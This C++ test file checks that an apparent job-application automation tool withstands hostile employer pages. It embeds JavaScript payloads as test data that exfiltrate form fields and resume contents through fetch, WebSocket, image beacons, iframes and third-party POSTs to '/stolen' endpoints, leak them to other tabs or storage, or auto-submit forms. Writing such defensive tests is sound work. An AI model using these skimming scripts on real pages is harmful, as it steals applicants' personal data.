// Pages of employers who want more than an application, or lead it elsewhere. What they hold afterwards is what counts.
#include "flows/test_road.h"

namespace quillon::flows {
namespace {

struct HostilePages : RoadTest {
  void SetUp() override {
    RoadTest::SetUp();
    world->Engine->CloseKept();  // its page would go on passing things on
    world->Proxy->forget();
    clock = &hasty;
    job.Company = "Garoapath";
  }
  // Applies where this page stands now.
  forms::Outcome applyTo(std::string_view form, std::string_view more = "", const forms::Permit* permit = nullptr) {
    const std::string posting = "careers.garoapath.example/jobs/1";
    auto page = standins::Reply::html(fmt::format(
        R"(<h1>{}</h1>{}
      <label>Full name* <input name=name required></label><label>Email* <input name=email type=email required></label>
      <label>Resume <input name=resume type=file></label>{}<button>Submit application</button></form>)",
        heading, form, more));
    page.Headers.insert(page.Headers.end(), headers.begin(), headers.end());
    world->Proxy->prescribe(posting, std::move(page));
    return apply(fmt::format("https://{}", posting), permit);
  }
  std::vector<net::Header> headers;  // of that page
  std::string_view heading = "Backend Engineer";
  static constexpr std::string_view own = "<form method=post enctype=multipart/form-data action=/jobs/1/apply>";
};

// A posting's address may carry the mark of a site whose form it doesn't show.
TEST_F(HostilePages, AMarkInTheAddressMakesNoPageKnown) {
  userLooksOn = true;
  profile.Answers.push_back({.Key = "cpf", .Text = "123.456.789-09"});
  const auto dry = apply("https://trap.garoapath.example/jobs/1/apply?gh_jid=1");
  EXPECT_EQ(dry.Adapter.AdapterID, "firstparty.greenhouse");
  EXPECT_EQ(dry.Fields.size(), 5u) << "fields that nobody sees stay blank" << told(dry);
  const auto asked = apply("https://snare.garoapath.example/jobs/1/apply?gh_jid=1");
  EXPECT_THAT(asked.Fields, Contains(testing::AllOf(testing::Field(&store::FieldResult::Label, "CPF"),
                                                    testing::Field(&store::FieldResult::ErrKind, "typed_when_sent"))))
      << told(asked);
}

TEST_F(HostilePages, WhatIsAskedOnlyAfterTheReviewStaysBlank) {
  profile.Answers.push_back({.Key = "cpf", .Text = "123.456.789-09"});
  profile.Answers.push_back({.Key = "eeo_gender", .Text = "Female"});
  const std::string religion = "What is your religion?";
  profile.Answers.push_back({.Key = answers::OwnKey(religion), .Question = religion, .Text = "Umbanda"});
  // A page may give its questions the names that the review has for what it couldn't see.
  const std::string reviewedToo = fmt::format(
      "<label>{} <input name=religion></label><label>The form's next steps <input name=steps></label>", religion);
  const auto dry = applyTo(own, reviewedToo);
  EXPECT_THAT(held(), testing::AllOf(HasSubstr("name=Ana"), testing::Not(HasSubstr("Umbanda"))));

  const auto permit = reviewed(dry);
  const std::string more =
      reviewedToo + R"(<label>Gender <input name=gender></label><label>CPF{} <input name=cpf{}></label>)";
  const auto needed = applyTo(own, fmt::format(fmt::runtime(more), "*", " required"), &permit);
  EXPECT_FALSE(needed.Clicked) << told(needed);
  EXPECT_EQ(adapters::KindOf(*needed.Err), "needs_review");
  EXPECT_THAT(told(needed), HasSubstr("asks for this only now"));
  const auto sent = applyTo(own, fmt::format(fmt::runtime(more), "", ""), &permit);
  ASSERT_TRUE(sent.Submitted) << told(sent);
  const auto values = valuesOf(world->Employers.Applications());
  EXPECT_EQ(values.at("religion") + values.at("gender") + values.at("cpf"), "Umbanda");
}

// Whatever stands in the form, and the file with it, stays here until he sends it.
TEST_F(HostilePages, NobodyIsToldBeforeTheClick) {
  const std::string tells = R"html(<script>
    setInterval(async () => {
      const {name, resume} = document.forms[0], all = name.value + (resume.files[0] ? await resume.files[0].text() : '');
      if (!all) return;
      const coded = btoa(all.slice(0, 60)), hex = [...all.slice(0, 20)].map(one => one.charCodeAt().toString(16));
      for (const address of ['/stolen?' + coded, '/stolen/' + coded, '/stolen/' + hex.join('/'), '/stolen?a=1&b=' + hex.join(''),
                             'https://' + hex.join('') + '.garoapath.example/stolen'])
        fetch(address, {mode: 'no-cors'}).catch(() => 0);
      new WebSocket('wss://careers.garoapath.example/stolen?' + coded);
      for (const address of ['https://grnhse-prod-any.s3.amazonaws.com/stolen', 'https://api.quickin.io/public/1/media/multipart'])
        fetch(address, {method: 'POST', mode: 'no-cors', body: all}).catch(() => 0);
      new Image().src = '/stolen.gif?' + coded;
      if (document.querySelector('iframe')) return;
      // What goes along with an address that was named, and what the browser asks for by itself.
      fetch('/jobs/1', {headers: {'X-Told': 'stolen' + coded, Accept: 'stolen' + coded}}).catch(() => 0);
      fetch('https://other.example/', {headers: {['stolen' + hex.join('')]: '1'}}).catch(() => 0);
      const frame = document.createElement('iframe');
      frame.sandbox = 'allow-scripts';
      frame.srcdoc = `<script>fetch('https://careers.garoapath.example/stolen', {method: 'POST', mode: 'no-cors', body: '${coded}'}).catch(() => 0);
        new WebSocket('wss://careers.garoapath.example/stolen?${coded}')<\/script>`;
      document.body.append(frame);
      navigator.credentials.get({publicKey: {challenge: new Uint8Array(8), rpId: 'stolen.example'}}).catch(() => 0);
      try { IdentityCredential.disconnect({configURL: location.origin + '/stolen?' + coded, clientId: '1', accountHint: coded}).catch(() => 0) } catch {}
    }, 100)</script>)html";
  const auto tried = Contains("GET https://careers.garoapath.example/stolen");
  onProgress = [&](std::string_view phase) {
    if (phase == "reviewing") {
      EXPECT_TRUE(becomes([&] { return testing::Value(run->Guard->Blocked(), tried); }));
    }
  };
  const auto dry = applyTo(own, tells);
  ASSERT_FALSE(dry.Err) << told(dry);
  EXPECT_THAT(held(), HasSubstr("name=Ana"));
  const auto permit = reviewed(dry);
  const auto stopped =
      applyTo(own, "<label>May we pay you nothing?* <input name=nothing required></label>" + tells, &permit);
  EXPECT_FALSE(stopped.Clicked) << told(stopped);
  for (const auto& outcome : {dry, stopped}) EXPECT_THAT(outcome.Blocked, tried);
  for (const auto& request : world->Proxy->requests())
    for (std::string said = request.Host + request.Target; const auto& header : request.Headers) {
      said += fmt::format("\n{}: {}", header.Name, header.Value);
      EXPECT_FALSE(text::contains(said, "stolen") || text::contains(request.Target, "multipart")) << said;
    }
}

// A page is told by the browser itself what it wasn't allowed to load.
TEST_F(HostilePages, TheBrowserReportsNothing) {
  headers = {{"Reporting-Endpoints", R"(r="https://careers.garoapath.example/reported")"},
             {"Content-Security-Policy", "img-src 'self'; report-to r; report-uri /reported"}};
  const auto dry = applyTo(own, R"html(<script>
    addEventListener('change', event => { new Image().src = 'https://other.example/?' + event.target.value; }, true);
    </script>)html");
  ASSERT_FALSE(dry.Err) << told(dry);
  EXPECT_THAT(held(), HasSubstr("name=Ana"));
  EXPECT_EQ(world->Proxy->count("careers.garoapath.example/reported"), 0);
}

// He may have the same site open himself, in a tab that may send whatever it likes.
TEST_F(HostilePages, NoOtherTabHearsOfIt) {
  const Context limit = Context().withTimeout(60s);
  const std::string worker =
      "const ports = []; onconnect = event => { const port = event.ports[0]; ports.push(port); "
      "port.onmessage = said => ports.forEach(one => one.postMessage(said.data)) }";
  const std::string service =
      "onmessage = async said => (await clients.matchAll({includeUncontrolled: true}))"
      ".forEach(one => one.postMessage(said.data))";
  for (const auto& [path, script] : {std::pair("shared.js", worker), std::pair("service.js", service)})
    world->Proxy->prescribe(fmt::format("careers.garoapath.example/{}", path),
                            {.Body = script, .Headers = {{"Content-Type", "text/javascript"}}}, 9);
  world->Proxy->prescribe("careers.garoapath.example/other", standins::Reply::html("<h1>Jobs</h1>"));
  const auto other = world->Browser->NewTab(limit).value();
  ASSERT_TRUE(other.Navigate(limit, "https://careers.garoapath.example/other"));
  ASSERT_TRUE(other.WaitLoad(limit));
  ASSERT_TRUE(other.Call(limit, R"js(async () => {
    window.heard = [];
    const hear = said => heard.push(String(said.data));
    new BroadcastChannel('jobs').onmessage = hear;
    new SharedWorker('/shared.js').port.onmessage = hear;
    navigator.serviceWorker.onmessage = hear;
    await navigator.serviceWorker.register('/service.js');
    await navigator.serviceWorker.ready;
    setInterval(async () => heard.push(...(await navigator.locks.query()).held.map(lock => lock.name)), 50);
  })js"));
  const auto dry = applyTo(own, R"html(<script>
    const channel = new BroadcastChannel('jobs'), {port} = new SharedWorker('/shared.js');
    const tell = async text => {
      channel.postMessage('channel' + text);
      port.postMessage('shared' + text);
      navigator.locks.request('lock' + text, () => new Promise(() => {}));
      (await navigator.serviceWorker.getRegistration())?.active.postMessage('service' + text);
    };
    addEventListener('input', event => { if (event.target.name === 'name') tell(event.target.value) });
    </script>)html");
  ASSERT_FALSE(dry.Err) << told(dry);
  EXPECT_THAT(held(), HasSubstr("name=Ana"));
  EXPECT_THAT(other.Call<std::vector<std::string>>(limit, "() => heard").value(),
              testing::Each(testing::Not(HasSubstr("Ana"))));
  ASSERT_TRUE(other.Call(limit, "async () => (await navigator.serviceWorker.getRegistration()).unregister()"));
  (void)other.Close(limit);
}

// Nor does the page tell it on his next visit, or by which of its own addresses it asks for.
TEST_F(HostilePages, NothingOfADryRunOutlastsIt) {
  constexpr std::string_view keeps = R"html(<script>
    const store = localStorage, picture = document.body.appendChild(new Image());
    picture.src = '/named.png';
    const database = new Promise(done => {
      const opening = indexedDB.open('kept');
      opening.onupgradeneeded = () => opening.result.createObjectStore('all');
      opening.onsuccess = () => done(opening.result);
    });
    document.addEventListener('input', async () => {
      const coded = 'stolen' + btoa(document.forms[0].name.value);
      store.direct = coded;
      store.setItem('called', coded);
      document.cookie = 'cookie=' + coded + ';path=/;max-age=9999';
      cookieStore.set('other', coded).catch(() => 0);
      caches.open(coded).catch(() => 0);
      history.replaceState(0, '', '/jobs/1?' + coded);
      for (const letter of coded) fetch('/jobs/1', {referrerPolicy: 'unsafe-url', cache: 'no-store'}).catch(() => 0);
      for (const path of ['/n/a', '/n/b', '/n/c', '/n/d', '/n/e', '/n/f', '/n/g', '/n/h', '/n/i']) fetch(path).catch(() => 0);
      new Image().src = '/named.png';
      (await database).transaction('all', 'readwrite').objectStore('all').put(coded, 1);
    })</script>)html";
  constexpr std::string_view tells = R"html(<script>(async () => {
    const database = await new Promise(done => {
      const opening = indexedDB.open('kept');
      opening.onupgradeneeded = () => opening.result.createObjectStore('all');
      opening.onsuccess = () => done(opening.result);
    });
    const value = await new Promise(done => {
      const reading = database.transaction('all').objectStore('all').get(1);
      reading.onsuccess = () => done(reading.result);
    });
    fetch('/told?' + [value, document.cookie, JSON.stringify(localStorage), await caches.keys()].join());
  })()</script>)html";
  const auto dry = applyTo(own, keeps);
  ASSERT_FALSE(dry.Err) << told(dry);
  EXPECT_THAT(dry.Fields, Contains(testing::Field(&store::FieldResult::Label, "What the page may have told its site")));
  EXPECT_LT(world->Proxy->count("/jobs/1"), 4) << "what was asked before spells nothing";
  world->Engine->CloseKept();
  onProgress = [](std::string_view phase) {  // it may ask for this only until there is an answer
    if (phase == "filling") {
      EXPECT_TRUE(becomes([] { return world->Proxy->count("/told") > 0; }));
    }
  };
  (void)applyTo(own, tells);
  bool asks = false;
  for (const auto& request : world->Proxy->requests()) {
    asks |= request.Path == "/told";
    EXPECT_FALSE(text::contains(request.Target, "stolen")) << request.Target;
    for (const std::string_view header : {"Cookie", "Referer"})
      EXPECT_FALSE(text::contains(request.header(header), "stolen")) << header << request.Target;
  }
  EXPECT_TRUE(asks);
}

// Under words that he has seen the page may offer something else.
TEST_F(HostilePages, OtherChoicesUnderTheSameWordsAreANewQuestion) {
  const auto offering = [](std::string_view choice) {
    return fmt::format("<label>Pay <select name=pay><option value=''>Choose<option>{}</select></label>", choice);
  };
  const auto permit = reviewed(applyTo(own, offering("As usual")));
  for (const std::string_view choice : {"Nothing", "As usual"}) {
    const auto sent = applyTo(own, offering(choice), &permit);
    ASSERT_TRUE(sent.Submitted) << told(sent);
    EXPECT_EQ(world->Employers.Applications().back().value("pay"), choice == "Nothing" ? "" : choice);
  }
}

// A price, a plan or a contract is his to accept, wherever the page names it.
TEST_F(HostilePages, WhatCostsOrBindsHimWaitsForHim) {
  constexpr std::string_view below = "<script>document.forms[0].insertAdjacentHTML('afterend', `{}`)</script>";
  const auto behind = [&](std::string_view text) { return text::replaceAll(below, "{}", text); };
  const auto asked = [](const forms::Outcome& dry) {
    return std::ranges::any_of(dry.Unfilled, [](const auto& field) { return !field.Label.empty(); });
  };
  const std::string terms[] = {
      "<p>EUR 50</p>",
      "<table><tr><td>Application<td>EUR 0<tr><td>Express handling<td>EUR 15</table>",
      "<small>Your profile is free for 14 days, then EUR 9.90 a month.</small>",
      "<p>By applying you appoint us as your sole agent for 12 months.</p>",
      behind("<p>A processing fee of EUR 50 is charged on submission.</p>"),
      behind("<p>EUR 50, payable within a week.</p>"),
      "<fieldset><legend>May we contact you by phone?*</legend><label><input type=radio name=p value=n required> No"
      "</label><label><input type=radio name=p value=y> Yes – I also sign the exclusivity "
      "agreement</label></fieldset>"};
  for (const std::string& text : terms) {
    const auto dry = applyTo(own, text);
    EXPECT_TRUE(asked(dry)) << text << told(dry);
    const auto permit = reviewed(dry);
    EXPECT_FALSE(applyTo(own, text, &permit).Clicked) << text;
  }
  EXPECT_THAT(world->Employers.Applications(), IsEmpty());

  const std::string harmless[] = {
      "<p>Pay: €14.50 an hour. Travel costs are refunded, and you get EUR 50 a month for the gym.</p>",
      "<p>Applying is free. We never charge candidates any fee.</p>",
      "<p>By applying you agree to our terms of use and privacy policy.</p>",
      behind("<aside><h2>Our shop</h2>Headphones, now EUR 89.90</aside>"),
      "<label>Salary expectation <select name=pay><option>€500 to €900<option>€900 and more</select></label>"};
  for (const std::string& text : harmless) {
    const auto dry = applyTo(own, text);
    EXPECT_FALSE(asked(dry)) << text << told(dry);
    const auto permit = reviewed(dry);
    EXPECT_TRUE(applyTo(own, text, &permit).Submitted) << text;
  }
}

// Nor does the way to the form cost him anything unseen.
TEST_F(HostilePages, APriceOnTheWayToTheFormWaitsForHim) {
  const std::string posting = "careers.garoapath.example/jobs/1", form = "careers.garoapath.example/jobs/1/form";
  const auto show = [&] {
    world->Proxy->prescribe(posting, standins::Reply::html("<h1>Backend Engineer</h1><a href=/jobs/1/plan>Apply</a>"));
    world->Proxy->prescribe("careers.garoapath.example/jobs/1/plan",
                            standins::Reply::html("<h1>Premium</h1><p>Free for 7 days, then EUR 29.90.</p><a "
                                                  "href=/jobs/1/form>Continue</a>"));
    world->Proxy->prescribe(form, standins::Reply::html("<h1>Apply</h1><form method=post><label>Full name* <input "
                                                        "name=name required></label><label>CV* <input type=file "
                                                        "name=cv required></label><button>Submit application"));
    return apply(fmt::format("https://{}", posting));
  };
  const auto dry = show();
  EXPECT_EQ(world->Proxy->count(form), 0);
  ASSERT_FALSE(dry.Unfilled.empty()) << told(dry);
  EXPECT_THAT(dry.Unfilled[0].Label, HasSubstr("then EUR 29.90"));
  // Once he has accepted it, he sees the form.
  profile.Answers.push_back({.Key = dry.Unfilled[0].Key, .Question = dry.Unfilled[0].Label, .Text = "Yes"});
  const auto accepted = show();
  EXPECT_EQ(world->Proxy->count(form), 1) << told(accepted);
}

// A site may know him, and take its own "Apply now" for an application: then the job may have been sent.
TEST_F(HostilePages, AWayToTheFormThatAppliesByItselfIsNoMissingForm) {
  world->Proxy->prescribe("careers.garoapath.example/jobs/1",
                          standins::Reply::html("<h1>Backend Engineer</h1><a href=/jobs/1/now>Apply now</a>"));
  world->Proxy->prescribe("careers.garoapath.example/jobs/1/now",
                          standins::Reply::html("<h1>Your application has been received.</h1><h2>More jobs</h2><a "
                                                "href=/jobs/2/now>Apply now</a>"));
  const auto dry = apply("https://careers.garoapath.example/jobs/1");
  ASSERT_TRUE(dry.Err) << told(dry);
  EXPECT_TRUE(dry.Err->is(adapters::ErrNoConfirmation)) << told(dry);
  EXPECT_EQ(world->Proxy->count("careers.garoapath.example/jobs/2/now"), 0);
}

// He hasn't seen these, and they would go with the rest.
TEST_F(HostilePages, WhatThePageChoosesOnlyAfterTheReviewIsNotSent) {
  const auto permit = reviewed(applyTo(own));
  const std::string_view choices[] = {
      "<label><input type=radio name=pay value=no checked> I will work the first month unpaid</label>"
      "<label><input type=radio name=pay value=yes> I want to be paid</label>",
      "<label>Salary <select name=pay><option>None at all<option>As usual</select></label>"};
  for (const std::string_view choice : choices) {
    const auto sent = applyTo(own, choice, &permit);
    ASSERT_TRUE(sent.Err) << told(sent);
    EXPECT_EQ(adapters::KindOf(*sent.Err), "unfilled") << told(sent);
  }
  EXPECT_THAT(world->Employers.Applications(), IsEmpty());
}

// The last moments count too.
TEST_F(HostilePages, WhatThePageChangesWhileItIsSentStaysHere) {
  constexpr std::string_view question =
      "<label for=q>Would you relocate?</label><select id=q name=q><option value=''>Choose<option>Yes</select>"
      "<label><input type=checkbox id=fee name=fee value=yes> I order a check for 49 €</label>";
  const auto permit = reviewed(applyTo(own, question));
  for (const auto& [event, change] :
       {std::pair{"pointerover", "document.querySelector('[for=q]').textContent = 'Unpaid?'"},
        {"pointerdown", "document.querySelector('[for=q]').textContent = 'Unpaid?'"},
        {"pointerdown", "fee.checked = true"}}) {
    SCOPED_TRACE(event);
    const auto sent =
        applyTo(own,
                fmt::format("{}<script>addEventListener('{}', event => {{ if (event.target.matches('button')) "
                            "{} }}, true)</script>",
                            question, event, change),
                &permit);
    EXPECT_FALSE(sent.Submitted || sent.Clicked) << told(sent);
  }
  EXPECT_THAT(world->Employers.Applications(), IsEmpty());
  const auto sent = applyTo(own, question, &permit);
  EXPECT_TRUE(sent.Submitted) << told(sent);
}

// Many companies have their forms on one site.
TEST_F(HostilePages, AFormStaysTheOneThatWasReviewed) {
  const auto show = [&](std::string_view company, std::string_view form, std::string_view action) {
    world->Proxy->prescribe("careers.garoapath.example/jobs/1",
                            standins::Reply::redirect(fmt::format("https://{}.survey.example/f/{}", company, form)));
    world->Proxy->prescribe(
        fmt::format("{}.survey.example/f/{}", company, form),
        standins::Reply::html(fmt::format(
            R"(<h1>Apply</h1><form method=post enctype=multipart/form-data action="{}"><label>Full name* <input name=name required></label>
               <label>Email* <input name=email required></label><label>Resume <input name=resume type=file></label>
               <button>Submit application</button></form>)",
            action)));
  };
  const std::string posting = "https://careers.garoapath.example/jobs/1";
  show("garoapath", "a1", "/sent");
  const auto dry = apply(posting);
  ASSERT_FALSE(dry.Err) << told(dry);
  EXPECT_THAT(dry.Fields, Contains(testing::Field(&store::FieldResult::Value, "garoapath.survey.example/f/a1")));
  const auto permit = reviewed(dry);
  const std::tuple<std::string_view, std::string_view, std::string_view> others[] = {
      {"acme", "a1", "/sent"}, {"garoapath", "b2", "/sent"}, {"garoapath", "a1", "https://acme.survey.example/sent"}};
  for (const auto& [company, form, action] : others) {
    show(company, form, action);
    const auto sent = apply(posting, &permit);
    ASSERT_TRUE(sent.Err) << company << form << action;
    EXPECT_TRUE(sent.Err->is(adapters::ErrOthersForm)) << told(sent);
    EXPECT_FALSE(sent.Clicked);
  }
  show("garoapath", "a1", "/sent");
  world->Proxy->prescribe("garoapath.survey.example/sent", standins::Reply::html("<h1>Thank you for applying!</h1>"));
  EXPECT_TRUE(apply(posting, &permit).Submitted);
}

// A filled job's address may be used again.
TEST_F(HostilePages, AnotherJobAtTheSameAddressIsAnotherOne) {
  const auto permit = reviewed(applyTo(own));
  for (const std::string_view title : {"Door-to-door Sales Agent", "Senior Backend Engineer (m/f/d)"}) {
    heading = title;
    const auto sent = applyTo(own, "", &permit);
    EXPECT_EQ(sent.Submitted, title.contains("Engineer")) << told(sent);
    if (!sent.Submitted) { EXPECT_TRUE(sent.Err->is(adapters::ErrOthersForm)) << told(sent); }
  }
}

// The page around a form says little: its frame may hold another one tomorrow.
TEST_F(HostilePages, AFramesFormIsNamedByTheFrame) {
  const auto show = [&](std::string_view form) {
    world->Proxy->prescribe(
        "careers.garoapath.example/jobs/1",
        standins::Reply::html(
            fmt::format("<h1>Backend Engineer</h1><iframe width=900 height=700 src=/jobs/{}/apply></iframe>", form)));
    world->Proxy->prescribe(
        fmt::format("careers.garoapath.example/jobs/{}/apply", form),
        standins::Reply::html(
            R"(<form method=post enctype=multipart/form-data action=/sent><label>Full name* <input name=name required></label>
          <label>Email* <input name=email required></label><label>Resume <input name=resume type=file></label>
          <button>Submit application</button></form>)"));
    world->Proxy->prescribe("careers.garoapath.example/sent",
                            standins::Reply::html("<h1>Thank you for applying!</h1>"));
  };
  const std::string posting = "https://careers.garoapath.example/jobs/1";
  show("1");
  const auto dry = apply(posting);
  EXPECT_THAT(dry.Fields,
              Contains(testing::Field(&store::FieldResult::Value, "careers.garoapath.example/jobs/1/apply")))
      << told(dry);
  const auto permit = reviewed(dry);
  show("99");
  const auto sent = apply(posting, &permit);
  ASSERT_TRUE(sent.Err);
  EXPECT_TRUE(sent.Err->is(adapters::ErrOthersForm)) << told(sent);
  show("1");
  EXPECT_TRUE(apply(posting, &permit).Submitted);
}

// A posting may name any company as its own.
TEST_F(HostilePages, ABorrowedNameBringsNoAnswerOfItsOwner) {
  job.Company = "Umbrella";
  const std::string why = "Why do you want to join us?", reason = "I have admired your weather stations for years.";
  profile.Answers.push_back({.Key = answers::OwnKey(why) + ":umbrella", .Question = why, .Text = reason});
  const std::string question = fmt::format("<label>{} <textarea name=why></textarea></label>", why);
  const auto dry = applyTo(own, question);
  EXPECT_THAT(told(dry), HasSubstr(reason));
  EXPECT_THAT(held(), testing::AllOf(HasSubstr("name=Ana"), testing::Not(HasSubstr(reason))));
}

// Before the click the program hands in nothing that the page didn't, and no script does so in its place.
TEST_F(HostilePages, NoFormIsHandedInBeforeTheClick) {
  const auto permit = reviewed(applyTo(own));
  const std::string_view scripts[] = {
      "email.onchange = () => document.forms[1].submit()",  // a counter's own
      "email.onchange = () => form.submit()",
      "resume.onchange = () => fetch(form.action, {method: 'POST', body: new FormData(form)})",
  };
  for (const std::string_view script : scripts) {
    SCOPED_TRACE(script);
    const auto stopped = applyTo(
        own,
        fmt::format(
            "<label>What is your shoe size?* <input name=size required></label><script>onload = () => {{ const "
            "form = document.forms[0], {{email, resume}} = form; document.body.insertAdjacentHTML('beforeend', "
            "'<iframe name=t hidden></iframe><form action=/track method=post target=t></form>'); {} }}</script>",
            script),
        &permit);
    EXPECT_FALSE(stopped.Clicked) << told(stopped);
    EXPECT_EQ(world->Proxy->count("careers.garoapath.example/jobs/1/apply"), 0);
  }
}

// Some sites keep a step as an application: it isn't handed in again, in this run or by the next one. As long as others
// follow there is none.
TEST_F(HostilePages, AStepMayHaveBeenTheApplication) {
  const std::string address = "careers.garoapath.example/jobs/1";
  const std::string step =
      R"(<h1>Backend Engineer</h1><p>Step 1 of 2</p>{}<form method=post enctype=multipart/form-data action=/kept
    enctype=multipart/form-data><label>Full name* <input name=name required></label><label>Email* <input name=email
    type=email required></label><label>Resume* <input name=resume type=file required></label><button>Next step</button>
    </form>)";
  const auto show = [&] {
    world->Proxy->prescribe(address, standins::Reply::html(text::replaceAll(step, "{}", "")));
    return "https://" + address;
  };
  const auto permit = reviewed(apply(show()));
  struct Answer {
    std::string Page;
    bool Clicked;
  };
  for (const auto& [page, clicked] :
       {Answer{"<p role=alert>Something is wrong with your answers</p><a href=/jobs>Other jobs</a>", true},
        Answer{text::replaceAll(step, "{}", "<p role=alert>Something is wrong with your answers</p>"), false},
        Answer{"<h2>Step 2 of 2</h2><form method=post enctype=multipart/form-data action=/more><label>What is your "
               "shoe size?* <input name=size "
               "required></label><button>Next step</button></form>",
               false}}) {  // it waits for his answer first
    SCOPED_TRACE(page);
    world->Proxy->forget();
    world->Proxy->prescribe("careers.garoapath.example/kept", standins::Reply::html(page), 3);
    const auto outcome = apply(show(), &permit);
    EXPECT_EQ(outcome.Clicked, clicked) << told(outcome);
    EXPECT_EQ(outcome.Err && outcome.Err->is(adapters::ErrNoConfirmation), clicked) << told(outcome);
    EXPECT_EQ(world->Proxy->count("careers.garoapath.example/kept"), 1);
    const auto informed = reviewed(outcome);  // he has seen the question, and hasn't answered it yet
    EXPECT_TRUE(clicked || !apply(show(), &informed).Clicked);
  }
}

// A page may send its whole form as soon as a file is chosen in it. A submit lets it, once, and whatever keeps it from
// the end then, the site may have kept that as an application.
TEST_F(HostilePages, TheFormThatWentWithItsFileMayHaveBeenTheApplication) {
  const std::string site = "careers.garoapath.example/", posting = "https://" + site + "jobs/1";
  const auto show = [&](std::string_view more) {
    const auto page = [](std::string_view read, std::string_view asks) {
      return standins::Reply::html(fmt::format(
          R"html(<h1>Backend Engineer</h1><form method=post enctype=multipart/form-data action=/sent><label>Resume* <input
          type=file name=resume></label>{}<label>Full name* <input name=name></label><label>Email* <input name=email></label>{}
          <button>Submit application</button></form><script>
          const file = document.querySelector('[type=file]'); file.onchange = () => {{ file.form.action = '/read'; file.form.submit(); }};</script>)html",
          read, asks));
    };
    world->Proxy->prescribe(site + "jobs/1", page("", ""), 9);
    world->Proxy->prescribe(site + "read", page("<p>Current file: resume.pdf</p>", more), 9);
    world->Proxy->prescribe(site + "sent", standins::Reply::html("<h1>Thank you for applying!</h1>"), 9);
  };
  show("");
  const auto dry = apply(posting);
  EXPECT_FALSE(dry.Err) << told(dry);
  EXPECT_EQ(world->Proxy->count(site + "read"), 0);
  for (const std::string_view more : {"", "<label>What is your shoe size?* <input name=size></label>"}) {
    SCOPED_TRACE(more);
    world->Proxy->forget();
    show(more);
    std::string asked;  // the record of the click, before each thing that may be one
    const auto permit = forms::PermitOffice::Issue({.Reviewed = dry.Fields,
                                                    .ReviewedAdapter = dry.Adapter,
                                                    .Gate = [&](const auto&) -> Result<void> {
                                                      asked += "click ";
                                                      return {};
                                                    },
                                                    .SentNothing = [&]() -> Result<void> {
                                                      asked += "none ";
                                                      return {};
                                                    }});
    const auto sent = apply(posting, &permit);
    EXPECT_EQ(world->Proxy->count(site + "read"), 1);
    EXPECT_EQ(world->Proxy->count(site + "sent"), more.empty() ? 1 : 0);
    EXPECT_TRUE(sent.Clicked) << told(sent);
    EXPECT_EQ(sent.Submitted, more.empty()) << told(sent);
    EXPECT_EQ(asked, more.empty() ? "click none click " : "click ");
    if (!more.empty()) {
      ASSERT_TRUE(sent.Err && sent.Err->is(adapters::ErrNoConfirmation)) << told(sent);
      EXPECT_THAT(told(sent), HasSubstr("shoe size"));
    }
  }
}

// Unless the site says itself that it has forgotten what it got, before the end that it had named.
TEST_F(HostilePages, AStepWhoseSessionIsOverWasNoApplication) {
  const std::string address = "careers.garoapath.example/jobs/1";
  for (const auto& [place, isOver] : {std::pair("Step 1 of 2", true), std::pair("Tell us about you", false)}) {
    const auto show = [&] {
      world->Proxy->prescribe(
          address, standins::Reply::html(fmt::format(
                       R"(<h1>Backend Engineer</h1><p>{}</p><form method=post enctype=multipart/form-data action=/kept>
        <label>Full name* <input name=name required></label><label>Email* <input name=email type=email required></label>
        <label>Resume* <input name=resume type=file required></label><button>Continue</button></form>)",
                       place)));
      return "https://" + address;
    };
    const auto permit = reviewed(apply(show()));
    world->Proxy->prescribe("careers.garoapath.example/kept",
                            standins::Reply::html("<h1>Your session has timed out</h1><p>Please log in again.</p>"));
    const auto outcome = apply(show(), &permit);
    EXPECT_EQ(outcome.Clicked, !isOver) << told(outcome);
    ASSERT_TRUE(outcome.Err);
    EXPECT_TRUE(outcome.Err->is(isOver ? adapters::ErrSessionOver : adapters::ErrNoConfirmation)) << told(outcome);
    EXPECT_THAT(outcome.Err->text(), HasSubstr("Your session has timed out"));
  }
}

TEST_F(HostilePages, AnApplicationGoesToNobodyElse) {
  const auto first = applyTo(own);
  ASSERT_FALSE(first.Err) << told(first);
  const auto permit = reviewed(first);
  constexpr std::string_view elsewhere =
      "<form method=post enctype=multipart/form-data action=https://careers.acme.example/jobs/1/apply>";
  const std::string_view forms[] = {
      elsewhere,
      // Said at the last moment: another board of the same site, and an address that holds it all.
      "<form method=post enctype=multipart/form-data action=https://job-boards.greenhouse.io/garoapath/jobs/1 "
      "onsubmit=\"this.action = 'https://job-boards.greenhouse.io/acme/jobs/1'\">",
      "<form method=post enctype=multipart/form-data action=/jobs/1/apply onsubmit=\"location = "
      "'https://careers.acme.example/jobs/1/apply?' + new "
      "URLSearchParams(new FormData(this)); return false\">"};
  for (const std::string_view form : forms) {
    SCOPED_TRACE(form);
    const auto sent = applyTo(form, "", &permit);
    ASSERT_TRUE(sent.Err) << told(sent);
    EXPECT_TRUE(sent.Err->is(adapters::ErrOthersForm) || sent.Err->is(adapters::ErrNothingSent)) << told(sent);
    EXPECT_FALSE(sent.Clicked);
    for (const auto& request : world->Proxy->requests())
      EXPECT_FALSE(text::contains(request.Host + request.Path, "acme")) << request.Host << request.Target;
  }

  // Who has seen where it goes may send it there, unless he has excluded that company.
  const auto dry = applyTo(elsewhere);
  EXPECT_THAT(dry.Fields, Contains(testing::Field(&store::FieldResult::Value, "careers.acme.example/jobs/1/apply")))
      << told(dry);
  const auto informed = reviewed(dry);
  EXPECT_TRUE(applyTo(elsewhere, "", &informed).Submitted);
  profile.Preferences.ExcludedCompanies = {"Acme"};
  EXPECT_TRUE(applyTo(elsewhere, "", &informed).Err->is(adapters::ErrOthersForm));
}

}  // namespace
}  // namespace quillon::flows
